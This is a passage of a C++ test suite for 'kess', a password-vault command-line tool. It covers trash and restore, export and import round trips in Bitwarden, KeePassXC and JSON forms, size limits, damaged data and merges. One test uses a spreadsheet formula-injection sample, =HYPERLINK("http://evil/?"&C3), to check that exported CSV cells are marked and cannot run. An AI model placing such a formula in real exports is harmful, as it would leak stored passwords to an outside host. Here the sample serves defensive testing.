    Outcome shown = kess(args);
    ASSERT_EQ(shown.exit_code, c.exit_code) << shown.err;
    if (c.exit_code == 0) {
      EXPECT_EQ(Json::parse(shown.out)["id"], c.found);
    } else {
      EXPECT_NE(shown.err.find(c.found), std::string::npos) << shown.err;
    }
  }

  // The changing commands look up the same way.
  ASSERT_EQ(kess({"edit", vault(), "mail", "--username", "bob"}).exit_code, 0);
  std::vector<kess_entry> saved = records();
  ASSERT_EQ(saved.size(), 2u);
  EXPECT_STREQ(saved[0].id, live.c_str());
  EXPECT_STREQ(saved[0].username, "bob");
  EXPECT_STREQ(saved[1].username, "") << "the trashed twin is not edited";
  Outcome not_trashed = kess({"restore", vault(), live});
  EXPECT_EQ(not_trashed.exit_code, 2);
  EXPECT_NE(not_trashed.err.find("is not in the trash"), std::string::npos);
  ASSERT_EQ(kess({"restore", vault(), "mail"}).exit_code, 0)
      << "restore looks among the trashed entries only";
  EXPECT_EQ(rich_of(records()[1], AreaState::kEmpty)->trashed, 0);

  // Both live now: the title is ambiguous, and rm is refused untouched.
  std::vector<uint8_t> file = read_file(vault());
  // Now two live entries fit the title. The refusal lists both ids, so that the user can give one
  // of them.
  Outcome ambiguous = kess({"rm", vault(), "mail", "--yes"});
  EXPECT_EQ(ambiguous.exit_code, 11);
  EXPECT_NE(ambiguous.err.find(live), std::string::npos) << ambiguous.err;
  EXPECT_NE(ambiguous.err.find(trashed), std::string::npos) << ambiguous.err;
  // With --trash the same title finds nothing, since the trash is empty now. It must not fall back
  // to the live entries.
  EXPECT_EQ(
      kess({"rm", vault(), "mail", "--trash", "--purge", "--yes"}).exit_code,
      2);
  EXPECT_EQ(read_file(vault()), file);

  // rm --purge --trash deletes the trashed twin, not the live one.
  ASSERT_EQ(kess({"rm", vault(), trashed, "--yes"}).exit_code, 0);
  ASSERT_EQ(
      kess({"rm", vault(), "mail", "--trash", "--purge", "--yes"}).exit_code,
      0);
  saved = records();
  ASSERT_EQ(saved.size(), 1u);
  EXPECT_STREQ(saved[0].id, live.c_str());
}

// export --format bitwarden|keepassxc writes the rich data in the columns
// that import reads back: every entry returns with its texts, its first tag,
// its TOTP secret and (Bitwarden) its custom fields; what the form cannot
// carry is named on standard error.
TEST_F(KessRichTest, DialectExportsComeBackThroughImport) {
  const std::string uri =
      "otpauth://totp/x?secret=JBFHX9CSUMMI2IFV&algorithm=SHA256&digits=8"
      "&period=60";
  // The texts are chosen to strain a CSV file: commas, doubled quotes, a line break inside a cell,
  // letters outside ASCII, and a field value with a colon and a space.
  add("mail, \"quoted\"", "p,w\"1",
      {"--username", "alice", "--url", "https://mail.example/x?a=b&c=d",
       "--notes", "line one\nline \"two\", ÄÖ", "--tag", "work", "--tag",
       "home", "--totp-fd", "4", "--set", "account=DE00 1234", "--set",
       "branch=x: y"},
      {{4, uri + "\n"}});
  add("bank", "");
  add("Zürich", "pw",
      {"--tag", "a/b", "--totp-fd", "4", "--set-secret", "PIN", "--secret-fd",
       "5"},
      {{4, "JBFHX9CSUMMI2IFV\n"}, {5, "1234\n"}});
  std::vector<Json> original;
  // The expected state is what show tells of the original vault, secrets included, so that a copy
  // can be compared through the same command.
  for (const kess_entry& entry : records()) {
    original.push_back(show(entry.id, {"--reveal"}));
  }
  ASSERT_EQ(original.size(), 3u);

  struct Case {
    std::string form;
    bool fields;  // the form carries custom fields
    bool times;   // and created/modified
    std::vector<std::string> notes;
  };
  const std::vector<Case> cases = {
      {"bitwarden",
       true,
       false,
       {"1 tag(s) after the first not written (the folder column",
        "(Zürich): secret fields written as plain ones"}},
      {"keepassxc",
       false,
       true,
       {"1 tag(s) after the first not written (the Group column",
        "(mail, \"quoted\"): 2 custom field(s) not written",
        "(Zürich): 1 custom field(s) not written"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.form);
    std::string csv = dir_.file(c.form + ".csv");
    Outcome exported =
        kess({"export", vault(), csv, "--format", c.form, "--yes"});
    ASSERT_EQ(exported.exit_code, 0) << exported.err;
    for (const std::string& note : c.notes) {
      EXPECT_NE(exported.err.find(note), std::string::npos) << exported.err;
    }
    std::vector<uint8_t> file = read_file(csv);
    // The same command a second time meets its own file and must leave it as it is, even with
    // --yes, which does not stand for --force.
    EXPECT_EQ(
        kess({"export", vault(), csv, "--format", c.form, "--yes"}).exit_code,
        3)
        << "an existing file is replaced only with --force";
    EXPECT_EQ(read_file(csv), file);

    std::string copy = dir_.file(c.form + ".kess");
    ASSERT_EQ(kess({"init", copy}).exit_code, 0);
    Outcome imported = kess({"import", copy, csv});
    ASSERT_EQ(imported.exit_code, 0) << imported.err;
    Outcome listed = kess({"ls", copy, "--json"});
    std::vector<std::string> ids = ids_listed(listed.out);
    ASSERT_EQ(ids.size(), original.size());
    for (size_t i = 0; i < ids.size(); ++i) {
      // The expectation is cut down to what the form can carry before the comparison: new ids are
      // allowed, the times drop out for Bitwarden, one tag remains, and the fields are gone or
      // have lost their secret mark. Everything else must be equal. Entries are paired by
      // position, so import must keep the order.
      Json want = original[i];
      Json got =
          Json::parse(kess({"show", copy, ids[i], "--json", "--reveal"}).out);
      SCOPED_TRACE(want["title"]);
      want.erase("id");
      got.erase("id");
      if (!c.times) {
        for (const char* time : {"created", "modified"}) {
          want.erase(time);
          got.erase(time);
        }
      }
      if (want["tags"].size() > 1) {
        want["tags"] = Json::array({want["tags"][0]});
      }
      if (!c.fields) {
        want["fields"] = Json::array();
      }
      for (Json& field : want["fields"]) {
        field["secret"] = false;
      }
      EXPECT_EQ(got, want);
    }
  }
}

// Rich data that its own reader would call damaged is never written: every
// writer refuses it before it saves, naming the limit.
TEST_F(KessRichTest, WritersRefuseWhatTheReaderWouldCallDamaged) {
  // Each base32 character carries 5 bits, so 480 of them make 2400 bits, or 300 bytes.
  const std::string long_key(480, 'A');  // base32 of a 300-byte key
  write_text(dir_.file("bitwarden.csv"),
             "name,login_password,login_totp\nsite,pw," + long_key + "\n");
  write_text(dir_.file("long-key.json"),
             "[{\"title\":\"t\",\"totp\":{\"secret\":\"" + long_key + "\"}}]");
  write_text(dir_.file("long-tag.json"), "[{\"title\":\"t\",\"tags\":[\"" +
                                             std::string(256, 't') + "\"]}]");
  // The file holds the six characters of a JSON escape, not a zero byte. The zero appears only
  // when import has parsed the text, so the check must come after that.
  write_text(dir_.file("nul-tag.json"),
             "[{\"title\":\"t\",\"tags\":[\"a\\u0000b\"]}]");
  write_text(dir_.file("nul-field.json"),
             "[{\"title\":\"t\",\"fields\":[{\"name\":\"a\\u0000b\","
             "\"value\":\"v\"}]}]");
  std::string id = add("kept", "pw", {"--tag", "work"});
  struct Case {
    std::vector<std::string> args;
    std::map<int, std::string> fds;
    int exit_code;
    std::string message;
  };
  // Sizes over a limit exit with 7, and a NUL in a name exits with 1. Rows of a CSV file count
  // from its header, so the first entry is row 2, while the entries of a JSON file count from 1.
  const std::vector<Case> cases = {
      {{"add", vault(), "--title", "t", "--entry-password-fd", "3", "--totp-fd",
        "4"},
       {{3, "pw\n"}, {4, long_key + "\n"}},
       7,
       "the TOTP key is 300 bytes; the limit is 256"},
      {{"edit", vault(), id, "--totp-fd", "4"},
       {{4, long_key + "\n"}},
       7,
       "the TOTP key is 300 bytes; the limit is 256"},
      {{"import", vault(), dir_.file("bitwarden.csv")},
       {},
       7,
       "row 2: the TOTP key is 300 bytes; the limit is 256"},
      {{"import", vault(), dir_.file("long-key.json")},
       {},
       7,
       "entry 1: the TOTP key is 300 bytes; the limit is 256"},
      {{"import", vault(), dir_.file("long-tag.json")},
       {},
       7,
       "entry 1: a tag is 256 bytes; the limit is 255"},
      {{"import", vault(), dir_.file("nul-tag.json")},
       {},
       1,
       "entry 1: a tag holds a NUL byte"},
      {{"import", vault(), dir_.file("nul-field.json")},
       {},
       1,
       "entry 1: a field name holds a NUL byte"},
  };
  const std::vector<uint8_t> before = read_file(vault());
  for (const Case& c : cases) {
    SCOPED_TRACE(c.args[0] + " " + c.args.back());
    Outcome run = kess(c.args, "", c.fds);
    EXPECT_EQ(run.exit_code, c.exit_code) << run.err;
    EXPECT_NE(run.err.find(c.message), std::string::npos) << run.err;
    // Beside the reason, the message must tell the user that nothing was saved.
    EXPECT_NE(run.err.find("nothing"), std::string::npos) << run.err;
    EXPECT_EQ(read_file(vault()), before) << "a refused write saves nothing";
  }
  // What was there reads as it did.
  EXPECT_EQ(show(id)["tags"], Json({"work"}));
}

// Cells that a spreadsheet would run as formulas are marked in the kess CSV
// form, which import takes off again; --raw-cells writes them as they are.
// The forms for other programs' importers and the JSON form stay exact.
TEST_F(KessRichTest, FormulaCellsAreMarkedForSpreadsheetsAndComeBackExact) {
  // One entry covers the signs that must be marked, one to a cell: an equals sign, a minus, an at
  // sign, a plus and a tab.
  add("=HYPERLINK(\"http://evil/?\"&C3)", "-pw",
      {"--username", "@me", "--url", "+cmd", "--notes", "\tindented"});
  // These texts begin with apostrophes of their own in front of such a sign. They get one more, so
  // that import can take off exactly one: "''@x" is written as "'''@x" and returns as it was.
  add("'=quoted", "''@x", {"--notes", "\rcr"});
  // Here the apostrophe is followed by a letter, so nothing is added and import must take nothing
  // off. The password is a lone equals sign, the shortest cell that needs the mark.
  add("'plain", "=");
  add("normal", "p");
  // Reads the five texts through the library and not from a listing, so that tabs and carriage
  // returns are compared exactly as stored.
  auto fields_of = [&](const std::string& path) {
    kess_vault* handle = nullptr;
    EXPECT_EQ(kess_vault_open(kPassword, path.c_str(), &handle), KESS_OK);
    Vault owned(handle);
    std::vector<std::vector<std::string>> result;
    for (const kess_entry& e : entries_in(handle)) {
      result.push_back({e.title, e.username, e.password, e.url, e.notes});
    }
    return result;
  };
  const std::vector<std::vector<std::string>> original = fields_of(vault());
  ASSERT_EQ(original.size(), 4u);

  struct Case {
    std::string name;
    std::vector<std::string> options;
    std::vector<std::string> written;  // cells the file holds
    bool marked;                       // the file begins with a BOM
  };
  // Only the marked form begins with the three bytes of a BOM. The raw form has none, and there
  // import must keep "'=quoted" as it stands, although it looks just like a marked cell.
  const std::vector<Case> cases = {
      {"kess",
       {},
       {"\xEF\xBB\xBF\"Title\",", "\"'=HYPERLINK(\"\"http://evil/?\"\"&C3)\"",
        "\"'@me\",\"'-pw\",\"'+cmd\",\"'\tindented\"",
        "\"''=quoted\",\"\",\"'''@x\"", "\"'\rcr\"", "\"'plain\",\"\",\"'=\"",
        "\"normal\",\"\",\"p\""},
       true},
      {"kess-raw",
       {"--raw-cells"},
       {"\"=HYPERLINK(\"\"http://evil/?\"\"&C3)\",\"@me\",\"-pw\",\"+cmd\","
        "\"\tindented\"",
        "\"'=quoted\",\"\",\"''@x\""},
       false},
      {"bitwarden",
       {"--format", "bitwarden"},
       {"\"=HYPERLINK(\"\"http://evil/?\"\"&C3)\"", "\"''@x\""},
       false},
      {"keepassxc",
       {"--format", "keepassxc"},
       {"\"=HYPERLINK(\"\"http://evil/?\"\"&C3)\"", "\"''@x\""},
       false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::string csv = dir_.file(c.name + ".csv");
    std::vector<std::string> args = {"export", vault(), csv, "--yes"};
    args.insert(args.end(), c.options.begin(), c.options.end());
    Outcome exported = kess(args);
    ASSERT_EQ(exported.exit_code, 0) << exported.err;
    std::string text = read_text(csv);
    for (const std::string& cell : c.written) {
      EXPECT_NE(text.find(cell), std::string::npos) << cell << "\n" << text;
    }
    EXPECT_EQ(text.rfind("\xEF\xBB\xBF", 0) == 0, c.marked);
    std::string copy = dir_.file(c.name + ".kess");
    ASSERT_EQ(kess({"init", copy}).exit_code, 0);
    Outcome imported = kess({"import", copy, csv});
    ASSERT_EQ(imported.exit_code, 0) << imported.err;
    // Whatever the form, the copy must hold the same texts in the same order.
    EXPECT_EQ(fields_of(copy), original);
  }
  std::string json = dir_.file("all.json");
  ASSERT_EQ(kess({"export", vault(), json, "--json", "--yes"}).exit_code, 0);
  Json exported = Json::parse(read_text(json));
  EXPECT_EQ(exported[0]["title"], "=HYPERLINK(\"http://evil/?\"&C3)");
  EXPECT_EQ(exported[1]["password"], "''@x");
}

// Another program's bytes in extension_b: carried through every edit,
// never rewritten; a change to rich data there is refused.
TEST_F(KessRichTest, AnotherProgramsAreaIsCarriedAndNeverRewritten) {
  std::string id = add("foreign", "pw");
  {
    kess_vault* handle = nullptr;
    ASSERT_EQ(kess_vault_open(kPassword, vault().c_str(), &handle), KESS_OK);
    Vault owned(handle);
    kess_entry entry = entries_in(handle)[0];
    // The whole area is filled, so that a change to any byte of it shows in the comparisons below.
    for (size_t i = 0; i < sizeof entry.extension_b; ++i) {
      entry.extension_b[i] = static_cast<uint8_t>(i * 7 + 1);
    }
    ASSERT_EQ(kess_vault_update_entry(handle, &entry), KESS_OK);
    ASSERT_EQ(kess_vault_save(handle, vault().c_str()), KESS_OK);
  }
  kess_entry original = records()[0];
  std::vector<uint8_t> area(original.extension_b,
                            original.extension_b + KESS_EXTENSION_B_SIZE);

  Outcome edited = kess(
      {"edit", vault(), id, "--title", "renamed", "--entry-password-fd", "0"},
      "new\n");
  ASSERT_EQ(edited.exit_code, 0) << edited.err;
  // The edit itself succeeds, as title and password lie outside the area. The old password would
  // have to be stored inside it, so the user is told that no history was kept.
  EXPECT_NE(edited.err.find("keeps no history"), std::string::npos);
  kess_entry saved = records()[0];
  EXPECT_STREQ(saved.title, "renamed");
  EXPECT_EQ(std::vector<uint8_t>(saved.extension_b,
                                 saved.extension_b + KESS_EXTENSION_B_SIZE),
            area);

  std::vector<uint8_t> file = read_file(vault());
  // The second change also holds a new title, which alone would be allowed. Because one part is
  // refused, nothing of the command may be saved.
  for (std::vector<std::string> change :
       {std::vector<std::string>{"edit", vault(), id, "--tag", "t"},
        {"edit", vault(), id, "--title", "x", "--set", "a=b"}}) {
    SCOPED_TRACE(change[0] + " " + change.back());
    Outcome refused = kess(change);
    EXPECT_EQ(refused.exit_code, 15) << refused.err;
    EXPECT_NE(refused.err.find("another program"), std::string::npos);
    EXPECT_EQ(read_file(vault()), file);
  }
  EXPECT_EQ(kess({"totp", vault(), id}).exit_code, 15);
  EXPECT_EQ(kess({"restore", vault(), id}).exit_code, 2)
      << "an area that is not kess's carries no trash mark";
  EXPECT_EQ(read_file(vault()), file);
  EXPECT_EQ(show(id)["rich_data"], "foreign");

  // rm cannot mark it, so it moves nothing to the trash; only --purge
  // deletes it.
  Outcome unasked = kess({"rm", vault(), id});
  // Without --yes the command stops at the question it cannot ask, before it gets to the area. The
  // next run answers the question and is then refused for the area.
  EXPECT_EQ(unasked.exit_code, 1);
  EXPECT_NE(unasked.err.find("--yes"), std::string::npos);
  EXPECT_EQ(read_file(vault()), file);
  Outcome unmarked = kess({"rm", vault(), id, "--yes"});
  EXPECT_EQ(unmarked.exit_code, 15);
  EXPECT_NE(unmarked.err.find("rm --purge"), std::string::npos);
  EXPECT_EQ(read_file(vault()), file);
  ASSERT_EQ(kess({"rm", vault(), id, "--purge", "--yes"}).exit_code, 0);
  EXPECT_TRUE(records().empty());
}

// The first entry has every kind of rich data and the second is in the trash. After an export and
// an import into an empty vault, the records must be equal byte for byte except for their ids.
TEST_F(KessRichTest, JsonExportRoundTripsEveryPart) {
  std::string id =
      add("bank", "now",
          {"--tag", "money", "--set", "account=DE00", "--set-secret", "PIN",
           "--secret-fd", "4", "--totp-fd", "4", "--username", "bob"},
          {{4, "otpauth://totp/x?secret=JBFHX9CSUMMI2IFV&digits=7\n4711\n"}});
  // The new password puts a version into the history, so that the exported file has one to carry.
  ASSERT_EQ(kess({"edit", vault(), id, "--entry-password-fd", "0"}, "newer\n")
                .exit_code,
            0);
  std::string other = add("gone", "pw");
  ASSERT_EQ(kess({"rm", vault(), other, "--yes"}).exit_code, 0);
  std::string exported = dir_.file("all.json");
  Outcome written = kess({"export", vault(), exported, "--json", "--yes"});
  ASSERT_EQ(written.exit_code, 0) << written.err;

  std::string copy = dir_.file("copy.kess");
  ASSERT_EQ(kess({"init", copy}).exit_code, 0);
  std::vector<uint8_t> empty = read_file(copy);
  // A dry run reads and counts everything but leaves the new vault as it was. The same command
  // without the option then starts from that state.
  Outcome dry = kess({"import", copy, exported, "--dry-run"});
  ASSERT_EQ(dry.exit_code, 0) << dry.err;
  EXPECT_EQ(dry.out, "would import 2 entries from " + exported +
                         " (kess JSON); nothing saved (dry run)\n");
  EXPECT_EQ(read_file(copy), empty);
  Outcome imported = kess({"import", copy, exported});
  ASSERT_EQ(imported.exit_code, 0) << imported.err;
  EXPECT_EQ(imported.out,
            "imported 2 entries from " + exported + " (kess JSON)\n");

  kess_vault* handle = nullptr;
  ASSERT_EQ(kess_vault_open(kPassword, copy.c_str(), &handle), KESS_OK);
  Vault owned(handle);
  std::vector<kess_entry> again = entries_in(handle);
  std::vector<kess_entry> first = records();
  ASSERT_EQ(again.size(), first.size());
  for (size_t i = 0; i < first.size(); ++i) {
    SCOPED_TRACE(first[i].title);
    EXPECT_STRNE(again[i].id, first[i].id) << "imported entries get new ids";
    // Every other byte is the same, the rich data's encoding included.
    memcpy(again[i].id, first[i].id, sizeof again[i].id);
    EXPECT_EQ(memcmp(&again[i], &first[i], sizeof(kess_entry)), 0);
  }
  kess_cli::RichBox rich = rich_of(first[0], AreaState::kOurs);
  // Seven digits are not the usual number, so the value shows that the settings of the URI were
  // stored and not replaced by defaults.
  EXPECT_EQ(rich->totp->digits, 7u);
  EXPECT_EQ(rich->history.size(), 1u);
  EXPECT_NE(rich_of(first[1], AreaState::kOurs)->trashed, 0);
}

// An entry with an area that cannot be decoded stays usable: it can be shown and its basic fields
// edited, while changes to its rich data are refused and the damaged bytes are kept as they are.
TEST_F(KessRichTest, DamagedAreaIsReportedNeverTrustedAndCarried) {
  std::string id = add("damaged", "pw", {"--tag", "t"});
  {
    kess_vault* handle = nullptr;
    ASSERT_EQ(kess_vault_open(kPassword, vault().c_str(), &handle), KESS_OK);
    Vault owned(handle);
    kess_entry entry = entries_in(handle)[0];
    entry.extension_b[9] = 0x7f;  // a length far beyond the area
    ASSERT_EQ(kess_vault_update_entry(handle, &entry), KESS_OK);
    ASSERT_EQ(kess_vault_save(handle, vault().c_str()), KESS_OK);
  }
  kess_entry original = records()[0];
  Outcome shown = kess({"show", vault(), id});
  EXPECT_EQ(shown.exit_code, 0);
  // The damage is reported on standard error and the command still exits with 0, because the
  // fields outside the area are intact. No tags line may appear, as nothing from the area counts
  // as read.
  EXPECT_NE(shown.err.find("its rich data claims"), std::string::npos)
      << shown.err;
  EXPECT_EQ(shown.out.find("tags"), std::string::npos);
  std::vector<uint8_t> file = read_file(vault());
  // Removing a tag would mean encoding the area again from data that could not be read, so it is
  // refused. Changing the notes leaves the area out and goes through.
  EXPECT_EQ(kess({"edit", vault(), id, "--untag", "t"}).exit_code, 15);
  EXPECT_EQ(read_file(vault()), file);
  ASSERT_EQ(kess({"edit", vault(), id, "--notes", "n"}).exit_code, 0);
  kess_entry edited = records()[0];
  EXPECT_EQ(memcmp(edited.extension_b, original.extension_b,
                   sizeof edited.extension_b),
            0);
}

// Merge compares whole records: rich data merges with the record, and a
// conflict copy keeps the loser's.
TEST_F(KessRichTest, MergeCarriesRichDataIntoConflictCopies) {
  std::string id = add("shared", "pw");
  std::string other = dir_.file("other.kess");
  // Starting as an exact copy, the other vault holds the same entry under the same id. The two
  // edits that follow then make it a conflict.
  write_file(other, read_file(vault()));
  ASSERT_EQ(kess({"edit", vault(), id, "--tag", "ours"}).exit_code, 0);
  ASSERT_EQ(run_kess({"edit", other, id, "--tag", "theirs", "--password-file",
                      dir_.file("master")})
                .exit_code,
            0);
  Outcome merged = kess({"merge", vault(), other, "--copies"});
  ASSERT_EQ(merged.exit_code, 0) << merged.err;
  std::vector<std::string> tags;
  // Both records are read, the winner and the copy of the loser, and each must have an area in
  // kess's own layout.
  for (const kess_entry& entry : records()) {
    kess_cli::RichBox rich = rich_of(entry, AreaState::kOurs);
    for (const kess_cli::WipedString& tag : rich->tags) {
      tags.push_back(std::string(tag));
    }
  }
  // Which side wins is left open here, so the tags are sorted before the comparison: both must be
  // there, in either record.
  std::sort(tags.begin(), tags.end());
  EXPECT_EQ(tags, (std::vector<std::string>{"ours", "theirs"}));
}

}  // namespace
}  // namespace kess_test
